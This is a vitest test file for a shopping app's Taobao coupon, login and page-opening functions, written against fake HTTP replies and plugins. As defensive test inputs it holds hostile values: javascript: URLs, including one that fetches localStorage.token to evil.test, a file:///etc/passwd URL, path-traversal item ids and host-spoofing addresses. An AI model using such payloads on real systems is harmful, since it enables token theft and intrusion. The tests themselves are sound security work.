/*
 * Drives the Taobao functions through a harness whose HTTP replies, plugin, clipboard and toasts
 * are fakes. A test registers replies, makes a call, plays the plugin's part by emitting a result
 * on its last recorded call, and flushes so that follow-up requests settle. The checks then read
 * the side effects: plugin methods, request paths and bodies, toasts and page navigation. The
 * group on `openAppView` and `loadUrl` runs a real page runtime to see which page ends up in
 * front, and the last group reads the console output.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { defineComponent } from 'vue';
import { answer, FAKE_BASE_URL, type FakeTaobao } from '../platform/fake/fakePlatform';
import { PageRuntime } from '../runtime/runtime';
import type { PageDefinition } from '../runtime/types';
import { ok, refused } from '../testing/builders';
import { createHarness, type Harness } from '../testing/harness';
import { localData } from './localData';
import { createApiClient } from './app';
import { createTaobaoApi, ITEM_PAGE_PATH, TaobaoPaths } from './taobao';
import { BridgeUnavailableText } from '../platform/bridgeTexts';

beforeEach(() => {
  vi.useFakeTimers();
  vi.spyOn(console, 'warn').mockImplementation(() => undefined);
});
// The console spy and the fake clock are global, so each test has to give them back before the
// next one sets them again.
afterEach(() => {
  vi.useRealTimers();
  vi.restoreAllMocks();
});

const TB_URL = 'https://oauth.taobao.test/authorize?app=1';
const COUPON_URL = 'https://uland.taobao.test/coupon?e=abc';
/**
 * The default is a member with nothing left to do: authorized, with a relation id and a coupon
 * link. `extra` is spread last, so a test overrides just the field it is about; `ping({
 * is_relation_id: 0 })` is still authorized. A nested value such as `ratesurl` is replaced whole,
 * not merged.
 */
const ping = (extra: Record<string, unknown> = {}) =>
  ok({ member_tb_authorization: 1, is_relation_id: 1, tb_url: TB_URL, ratesurl: { coupon_click_url: COUPON_URL }, ...extra });

/**
 * `toasts` is a function so that the texts are read at the time of the check, not at setup.
 */
function setup(storage: Record<string, string> = { token: 'tok-1' }) {
  const h = createHarness({ storage });
  const taobao = h.platform.plugins.taobao as FakeTaobao;
  return { h, taobao, toasts: () => h.platform.ui.texts() };
}

/**
 * Recorded paths have no leading slash while the `TaobaoPaths` constants do; it is put back so the
 * two compare equal.
 */
function paths(h: Harness): string[] {
  return h.platform.http.requests.map((r) => `/${r.path}`);
}

describe('get_coupon', () => {
  const item = { item_id: '6001', title: '保温杯' };
  // The rows show which condition wins. Authorization comes first, then the relation id, then the
  // item, and only then the kind: the first two rows are 'koul' with an item, yet send no
  // share-text request. A relation id of '0' as text counts as none.
  it.each([
    {
      case: 'not authorized: the plugin starts and asks the member',
      kind: 'koul',
      item,
      data: { member_tb_authorization: 0, is_relation_id: 0 },
      methods: ['init', 'login'],
      sent: [TaobaoPaths.memberPing],
      toasts: [],
    },
    {
      case: 'authorized without a relation id: the authorization page opens',
      kind: 'koul',
      item,
      data: { is_relation_id: '0' },
      methods: ['openwebviewurl'],
      sent: [TaobaoPaths.memberPing],
      toasts: [],
    },
    {
      case: 'no item: only the confirmation',
      kind: 'koul',
      item: undefined,
      data: {},
      methods: [],
      sent: [TaobaoPaths.memberPing],
      toasts: ['授权成功'],
    },
    {
      case: '"koul": the share text is copied',
      kind: 'koul',
      item,
      data: {},
      methods: [],
      sent: [TaobaoPaths.memberPing, TaobaoPaths.shareText],
      toasts: ['成功复制淘口令￥Xk2aB9￥'],
    },
    {
      case: '"share": the item page opens through the detection',
      kind: 'share',
      item,
      data: {},
      methods: [],
      sent: [TaobaoPaths.memberPing, TaobaoPaths.detection],
      toasts: [],
    },
    {
      case: 'any other kind: the coupon link opens in Taobao',
      kind: 'coupon',
      item,
      data: {},
      methods: ['openurl'],
      sent: [TaobaoPaths.memberPing],
      toasts: [],
    },
  ])('$case', async ({ kind, item: given, data, methods, sent, toasts: shown }) => {
    const { h, taobao, toasts } = setup();
    h.platform.http.on(TaobaoPaths.memberPing, answer(ping(data)));
    // Replies for the share text and the detection are registered in each row, also where neither
    // should be asked for, so an unwanted request shows up in the list of paths.
    h.platform.http.on(TaobaoPaths.shareText, answer(ok({ tbk_pwd: '￥Xk2aB9￥' })));
    h.platform.http.on(TaobaoPaths.detection, answer(ok({ member_info: { token: 'tok-now' } })));
    h.client.taobao.get_coupon(kind, given);
    await h.flush();

    expect(taobao.methods()).toEqual(methods);
    // The whole list is compared, so an extra request, a repeated one or a changed order fails.
    expect(paths(h)).toEqual(sent);
    expect(toasts()).toEqual(shown);
    // The item's fields go with the ping and the share-text request, over the common ones.
    for (const request of h.platform.http.requests.filter((r) => r.path !== TaobaoPaths.detection.slice(1))) {
      // `toMatchObject` lets the other common parameters through. Without an item only the token
      // is checked.
      expect(request.body).toMatchObject({ token: 'tok-1', ...(given ?? {}) });
    }
    // Of the 'koul' rows only the one that sent two requests got as far as the share text; the
    // others stop at the ping and must leave the clipboard alone.
    if (kind === 'koul' && sent.length === 2) expect(h.platform.clipboard.written).toEqual(['￥Xk2aB9￥']);
    else expect(h.platform.clipboard.written).toEqual([]);
    if ((methods as string[]).includes('openwebviewurl')) expect(taobao.last('openwebviewurl').options).toEqual({ url: TB_URL });
    if ((methods as string[]).includes('openurl')) expect(taobao.last('openurl').options).toEqual({ url: COUPON_URL });
    if (kind === 'share') {
      // The item address travels as one encoded query value, so its own `?` and `=` stay out of
      // the outer address. Its token is the one from the detection answer, `tok-now`, not the
      // stored `tok-1`.
      expect(h.nav.calls).toEqual([
        { kind: 'navigateTo', url: `/pages/browser/browser?url=${encodeURIComponent(`${FAKE_BASE_URL}${ITEM_PAGE_PATH}6001?token=tok-now`)}` },
      ]);
    } else {
      expect(h.nav.calls).toEqual([]);
    }
  });

  // The second row is a success by its code, so it shows that the shape of `data` is checked as
  // well.
  it.each([
    ['an answer without data', answer(refused())],
    ['data that is a list', answer(ok([1, 2]))],
  ])('%s ends it with nothing shown', async (_case, reply) => {
    const { h, taobao, toasts } = setup();
    h.platform.http.on(TaobaoPaths.memberPing, reply);
    h.client.taobao.get_coupon('koul', { item_id: '1' });
    await h.flush();
    expect(taobao.calls).toEqual([]);
    expect(paths(h)).toEqual([TaobaoPaths.memberPing]);
    expect(toasts()).toEqual([]);
    // An answer did come, so the network alert has no place here.
    expect(h.platform.ui.alerts).toEqual([]);
  });

  // Only non-empty text is copied. The number 12345 is not turned into text first.
  it.each([
    ['a number', 12345],
    ['null', null],
    ['an object', { text: '￥a￥' }],
    ['the empty text', ''],
  ])('a share text that is %s copies nothing and shows nothing', async (_case, tbk_pwd) => {
    const { h, toasts } = setup();
    h.platform.http.on(TaobaoPaths.memberPing, answer(ping()));
    h.platform.http.on(TaobaoPaths.shareText, answer(ok({ tbk_pwd })));
    h.client.taobao.get_coupon('koul', { item_id: '1' });
    await h.flush();
    expect(h.platform.clipboard.written).toEqual([]);
    expect(toasts()).toEqual([]);
  });

  it('keeps an item id inside its path segment', async () => {
    const { h } = setup();
    h.platform.http.on(TaobaoPaths.memberPing, answer(ping()));
    h.platform.http.on(TaobaoPaths.detection, answer(ok({ member_info: { token: 't' } })));
    h.client.taobao.get_coupon('share', { item_id: '../../wxshop/Buy/pay?num=9' });
    await h.flush();
    // Decoding once undoes only the outer encoding. The slashes and the question mark of the id
    // were encoded before that, so they are still `%2F` and `%3F` here: the id can neither climb
    // to another path nor start a query of its own.
    const url = decodeURIComponent(h.nav.calls[0]?.url?.split('?url=')[1] ?? '');
    expect(url).toBe(`${FAKE_BASE_URL}${ITEM_PAGE_PATH}..%2F..%2Fwxshop%2FBuy%2Fpay%3Fnum%3D9?token=t`);
  });

  it('opens nothing for a coupon link or authorization page that is not a web address', async () => {
    const { h, taobao } = setup();
    // Each `once` reply serves one ping, in this order: a bad coupon link, a bad authorization
    // page, and no link object at all. The last also shows that reading the link from null does
    // not throw.
    h.platform.http.once(TaobaoPaths.memberPing, answer(ping({ ratesurl: { coupon_click_url: 'javascript:alert(1)' } })));
    h.platform.http.once(TaobaoPaths.memberPing, answer(ping({ is_relation_id: 0, tb_url: 'data:text/html,<b>x</b>' })));
    h.platform.http.once(TaobaoPaths.memberPing, answer(ping({ ratesurl: null })));
    // The three calls go out before the flush, so none depends on an earlier one having finished.
    for (let i = 0; i < 3; i++) h.client.taobao.get_coupon('coupon', { item_id: '1' });
    await h.flush();
    expect(taobao.calls).toEqual([]);
  });

  it('shows the network alert once when the ping brings no answer', async () => {
    const { h, taobao, toasts } = setup();
    h.platform.http.on(TaobaoPaths.memberPing, { type: 'failure', reason: 'network' });
    h.client.taobao.get_coupon('koul', { item_id: '1' });
    await h.flush();
    expect(h.platform.ui.alerts.map((a) => a.content)).toEqual(['网络似乎不太好~ 刷新试试']);
    // The waiting indicator has to close on failure too, or it would stay over the screen.
    expect(h.platform.ui.waitingOpen).toBe(false);
    // A missing answer must not be taken for "not authorized", which would start the plugin's
    // login.
    expect(taobao.calls).toEqual([]);
    expect(toasts()).toEqual([]);
  });
});

describe('tbLogin', () => {
  it('hands the authorization data to the server, then opens the page when there is no relation id', async () => {
    const { h, taobao, toasts } = setup();
    // The refusal is deliberate: the authorization page has to open whatever the server says to
    // the hand-over.
    h.platform.http.on(TaobaoPaths.handOverAuthorization, answer(refused('随便', 500)));
    h.client.taobao.tbLogin(0, TB_URL);
    taobao.last('login').emit({ status: 1, data: { tb_open_id: 'open-1', tb_nick: '买家' } });
    await h.flush();
    expect(h.platform.http.sent(TaobaoPaths.handOverAuthorization)[0]?.body).toMatchObject({ token: 'tok-1', tb_open_id: 'open-1', tb_nick: '买家' });
    // The answer's code is not looked at.
    expect(taobao.last('openwebviewurl').options).toEqual({ url: TB_URL });
    // The plugin's callback fires twice, and the member may see the confirmation only once.
    taobao.last('openwebviewurl').emit({});
    taobao.last('openwebviewurl').emit({});
    expect(toasts()).toEqual(['授权成功']);
  });

  it('opens nothing after the hand-over when the member has a relation id', async () => {
    const { h, taobao } = setup();
    h.platform.http.on(TaobaoPaths.handOverAuthorization, answer(ok(null)));
    h.client.taobao.tbLogin(1, TB_URL);
    // Empty data is still data, so the hand-over is sent; a result with no `data` counts as
    // cancelled in the cases below.
    taobao.last('login').emit({ status: 1, data: {} });
    await h.flush();
    expect(h.platform.http.sent(TaobaoPaths.handOverAuthorization)).toHaveLength(1);
    expect(taobao.methods()).toEqual(['init', 'login']);
  });

  // Only status 1 together with data counts as a login. The last two rows are no objects at all
  // and must be read without throwing.
  it.each([
    ['status 0', { status: 0 }],
    ['no status', { data: { tb_open_id: 'x' } }],
    ['status 1 without data', { status: 1 }],
    ['not an object', 'cancelled'],
    ['nothing', undefined],
  ])('a login result with %s shows "取消授权" and sends nothing', async (_case, result) => {
    const { h, taobao, toasts } = setup();
    h.client.taobao.tbLogin(0, TB_URL);
    taobao.last('login').emit(result);
    await h.flush();
    expect(toasts()).toEqual(['取消授权']);
  });

  it('asks for the login only once the plugin reported it is ready, and once', () => {
    const { h, taobao } = setup();
    // The fake now leaves `init` unanswered, so the test decides when the plugin becomes ready.
    taobao.answersInit = false;
    h.client.taobao.tbLogin(0, TB_URL);
    expect(taobao.methods()).toEqual(['init']);
    taobao.last('init').emit({});
    // A repeated ready report must not start a second login.
    taobao.last('init').emit({});
    expect(taobao.methods()).toEqual(['init', 'login']);
  });

  it('tells the member at each tap that needs the plugin when the build has none', () => {
    const { h, toasts } = setup();
    // The plugin is taken away after the client was made, so the toasts below depend on it being
    // looked up at the time of a call.
    h.platform.plugins.taobao = null;
    expect(() => h.client.taobao.get_coupon('koul')).not.toThrow();
    h.client.taobao.tbLogin(0, TB_URL);
    h.client.taobao.logout();
    h.client.taobao.tbGotoUrl(COUPON_URL);
    // Four calls but three toasts: `get_coupon` first waits for its ping, which is not flushed
    // here, and so has not reached the plugin yet.
    expect(toasts()).toEqual([BridgeUnavailableText.taobao, BridgeUnavailableText.taobao, BridgeUnavailableText.taobao]);
  });
});

describe('logout', () => {
  // Both true and 1 mean that the plugin logged out. The list of expected toasts also gives the
  // number of expected server requests, one or none.
  it.each([
    ['status true', { status: true }, ['您取消了淘宝授权']],
    ['status 1', { status: 1 }, ['您取消了淘宝授权']],
    ['status false', { status: false }, []],
    ['no status', {}, []],
    ['nothing', null, []],
  ])('a plugin logout with %s', async (_case, result, shown) => {
    const { h, taobao, toasts } = setup();
    // The server's own success message differs from the expected toast, so the test can tell which
    // of the two is shown.
    h.platform.http.on(TaobaoPaths.cancelAuthorization, answer(ok(null, '已取消')));
    h.client.taobao.logout();
    taobao.last('logout').emit(result);
    await h.flush();
    expect(toasts()).toEqual(shown);
    expect(h.platform.http.sent(TaobaoPaths.cancelAuthorization)).toHaveLength(shown.length);
    // The whole body is compared: the common parameters and nothing else.
    if (shown.length) expect(h.platform.http.sent(TaobaoPaths.cancelAuthorization)[0]?.body).toEqual({ member_token: expect.any(String), type: 'Android', token: 'tok-1' });
  });

  it('shows the server\'s message, not the confirmation, when the server refuses', async () => {
    const { h, taobao, toasts } = setup();
    // The plugin has already logged out by the time this refusal comes, yet the member must not be
    // told that the cancellation went through.
    h.platform.http.on(TaobaoPaths.cancelAuthorization, answer(refused('登录已过期')));
    h.client.taobao.logout();
    taobao.last('logout').emit({ status: true });
    await h.flush();
    expect(toasts()).toEqual(['登录已过期']);
  });
});

describe('opening Taobao pages', () => {
  // Blank text, a relative path, other schemes and values that are not text are refused alike,
  // before either plugin method is called.
  it.each(['', '   ', '/relative/page', 'javascript:alert(1)', 'data:text/html,x', 'file:///etc/passwd', 42, null])(
    'hands %j to neither of the plugin\'s page views',
    (address) => {
      const { h, taobao } = setup();
      h.client.taobao.openwebviewurl(address);
      h.client.taobao.tbGotoUrl(address);
      expect(taobao.calls).toEqual([]);
    },
  );

  it('opens a coupon link and shows nothing when the plugin reports back', () => {
    const { h, taobao, toasts } = setup();
    h.client.taobao.tbGotoUrl(COUPON_URL);
    // The same status 1 that completes a login has no meaning here and must not bring up a
    // confirmation.
    taobao.last('openurl').emit({ status: 1 });
    expect(taobao.last('openurl').options).toEqual({ url: COUPON_URL });
    expect(toasts()).toEqual([]);
  });
});

describe('copy', () => {
  // The Windows row has a working clipboard and still fails, so the system name alone can rule
  // copying out. The number 99 is not converted to text.
  it.each([
    ['iOS', true, '￥a￥', ['￥a￥'], '已复制'],
    ['Android', true, '￥a￥', ['￥a￥'], '已复制'],
    ['Windows', true, '￥a￥', [], '复制失败'],
    ['Android', false, '￥a￥', [], '复制失败'],
    ['Android', true, 99, [], '复制失败'],
  ])('on %s with the clipboard working %s, copying %j', async (os, works, text, written, shown) => {
    const { h, toasts } = setup();
    h.platform.system.infoValue.os = os;
    h.platform.clipboard.succeeds = works;
    await h.client.taobao.copy(text, '已复制');
    expect(h.platform.clipboard.written).toEqual(written);
    // The caller's message appears only on success; a failure has its own fixed text.
    expect(toasts()).toEqual([shown]);
    // The toast lasts 2000 ms in both outcomes.
    expect(h.platform.ui.toasts[0]?.durationMs).toBe(2000);
  });
});

describe('openAppView and loadUrl', () => {
  // Pages are loaded as modules with a `default` export; this one draws nothing, since only the
  // route and the query matter here.
  const view = () => Promise.resolve({ default: defineComponent({ render: () => null }) });
  const definition = (route: string, viewModel: PageDefinition['viewModel']): PageDefinition => ({ route, style: {}, viewModel, view });
  const blank = () => Promise.resolve({ default: () => ({}) });

  /** The real runtime over a small registry; what the browser page makes of its address is its own test's. */
  async function withRuntime() {
    const h = createHarness({ storage: { token: 'tok-1' } });
    const runtime = new PageRuntime({
      platform: h.platform,
      client: h.client,
      game: h.game,
      session: h.session,
      localData,
      tabBar: { color: '', selectedColor: '', backgroundColor: '', borderStyle: 'black', heightPx: 50, items: [{ route: 'pages/index/index', text: '', icon: '', selectedIcon: '' }] },
      pages: [
        definition('pages/wxLogin/wxLogin', blank),
        definition('pages/index/index', blank),
        definition('pages/winners/winners', blank),
        definition('pages/browser/browser', blank),
      ],
    });
    // From here on the Taobao functions open their pages on this runtime, where the front page can
    // be read back.
    h.client.taobao.attach(runtime);
    await runtime.start();
    // Each case starts from the index page, the only tab, so a call that opens nothing is seen as
    // that route still being in front.
    runtime.switchTab('/pages/index/index');
    await runtime.idle();
    h.platform.http.on(TaobaoPaths.detection, answer(ok({ member_info: { token: 'tok-now' } })));
    const front = () => runtime.front();
    // The order matters: the flush lets the detection answer arrive and ask for a page, and only
    // then is there something for `idle` to wait for.
    const shown = async () => {
      await h.flush();
      await runtime.idle();
      const page = front();
      const url = page?.query.url;
      // The page query still holds the encoded address; a page opened without one gives undefined,
      // not the text 'undefined'.
      return { route: page?.route, src: url === undefined ? undefined : decodeURIComponent(url) };
    };
    return { h, runtime, shown };
  }

  const ITEM = `${FAKE_BASE_URL}${ITEM_PAGE_PATH}7`;
  it.each([
    { case: 'empty', address: '', route: 'pages/index/index', src: undefined, detection: 0, toast: ['即将开放, 敬请期待'] },
    { case: 'absent', address: undefined, route: 'pages/index/index', src: undefined, detection: 0, toast: ['即将开放, 敬请期待'] },
    { case: 'our server, with the token', address: ITEM, route: 'pages/browser/browser', src: `${ITEM}?token=tok-now`, detection: 1, toast: [] },
    { case: 'our server with a query', address: `${FAKE_BASE_URL}/a?b=1#top`, route: 'pages/browser/browser', src: `${FAKE_BASE_URL}/a?b=1&token=tok-now#top`, detection: 1, toast: [] },
    { case: 'another host, without it', address: 'https://m.taobao.test/i?id=7', route: 'pages/browser/browser', src: 'https://m.taobao.test/i?id=7', detection: 1, toast: [] },
    { case: 'a host that only begins like ours', address: `${FAKE_BASE_URL}.evil.test/x`, route: 'pages/browser/browser', src: `${FAKE_BASE_URL}.evil.test/x`, detection: 1, toast: [] },
    { case: 'our host as a user name', address: `${FAKE_BASE_URL}@evil.test/x`, route: 'pages/browser/browser', src: `${FAKE_BASE_URL}@evil.test/x`, detection: 1, toast: [] },
    { case: 'javascript:', address: 'javascript:alert(document.cookie)', route: 'pages/index/index', src: undefined, detection: 0, toast: [] },
    { case: 'javascript: naming a web address', address: 'javascript:fetch("https://evil.test/?"+localStorage.token)', route: 'pages/browser/browser', src: 'javascript:fetch("https://evil.test/?"+localStorage.token)', detection: 1, toast: [] },
    { case: 'an app route', address: '/pages/winners/winners', route: 'pages/winners/winners', src: undefined, detection: 0, toast: [] },
    { case: 'an unknown route', address: '/pages/shop/shop?id=1', route: 'pages/index/index', src: undefined, detection: 0, toast: [] },
    { case: 'a tab route', address: '/pages/index/index', route: 'pages/index/index', src: undefined, detection: 0, toast: [] },
  ])('$case', async ({ address, route, src, detection, toast }) => {
    const { h, shown } = await withRuntime();
    // The two extra arguments change nothing; other tests leave them out.
    expect(() => h.client.taobao.openAppView(address, false, null)).not.toThrow();
    expect(await shown()).toEqual({ route, src });
    expect(h.platform.http.sent(TaobaoPaths.detection)).toHaveLength(detection);
    expect(h.platform.ui.texts()).toEqual(toast);
  });

  it('loads the address without a token when the detection carries none, and nothing without data', async () => {
    const { h, shown } = await withRuntime();
    // This single reply goes before the standing one from `withRuntime`, which does carry a token.
    h.platform.http.once(TaobaoPaths.detection, answer(ok({ member_info: {} })));
    h.client.taobao.openAppView(ITEM);
    expect(await shown()).toEqual({ route: 'pages/browser/browser', src: ITEM });

    // The first runtime now has the browser page in front, so "nothing opened" needs a new one
    // that still shows the index page.
    const second = await withRuntime();
    second.h.platform.http.once(TaobaoPaths.detection, answer(refused()));
    second.h.client.taobao.openAppView(ITEM);
    expect(await second.shown()).toEqual({ route: 'pages/index/index', src: undefined });
  });

  it('loadUrl opens the browser page for any text and nothing for the empty one', async () => {
    const { h, shown } = await withRuntime();
    h.client.taobao.loadUrl('');
    expect(await shown()).toEqual({ route: 'pages/index/index', src: undefined });
    // The address has a non-ASCII letter and an `&` of its own. Both must survive the trip as one
    // query value, or `x=1` would be split off. No token is added.
    h.client.taobao.loadUrl('https://m.taobao.test/?q=杯&x=1');
    expect(await shown()).toEqual({ route: 'pages/browser/browser', src: 'https://m.taobao.test/?q=杯&x=1' });
  });
});

describe('the log', () => {
  it('never shows the session token, on any failure path', async () => {
    // Storage and the detection answer hold the same token, so a leak from either source is caught
    // by one search.
    const h = createHarness({ storage: { token: 'tok-secret' } });
    const logged = [vi.spyOn(console, 'warn'), vi.spyOn(console, 'error')];
    h.platform.http.on(TaobaoPaths.detection, answer(ok({ member_info: { token: 'tok-secret' } })));
    // No page runtime: the browser page that would carry the token cannot open.
    const unattached = createApiClient(h.platform, { defaultBaseUrl: FAKE_BASE_URL, trustedPackageKey: '{}', taobao: createTaobaoApi }).taobao;
    unattached.openAppView(`${FAKE_BASE_URL}${ITEM_PAGE_PATH}1`);
    await h.flush();
    // An address that is no web address, with a token in it.
    h.client.taobao.openwebviewurl('ftp://x.test/p?token=tok-secret');
    // A route that is not registered, with the token in its query: the failed opening may be
    // logged, but without the address's query.
    h.client.taobao.openAppView('/pages/none/none?token=tok-secret');
    // Each argument of a logged call is turned into text, so an error object counts with its
    // message.
    const lines = logged.flatMap((spy) => spy.mock.calls.map((call) => call.map(String).join(' ')));
    // Without this the next check would pass on an empty log and prove nothing.
    expect(lines.length).toBeGreaterThanOrEqual(2);
    // Comparing the filtered lines with an empty list makes a failure print the lines that leaked.
    expect(lines.filter((line) => line.includes('tok-secret'))).toEqual([]);
  });
});
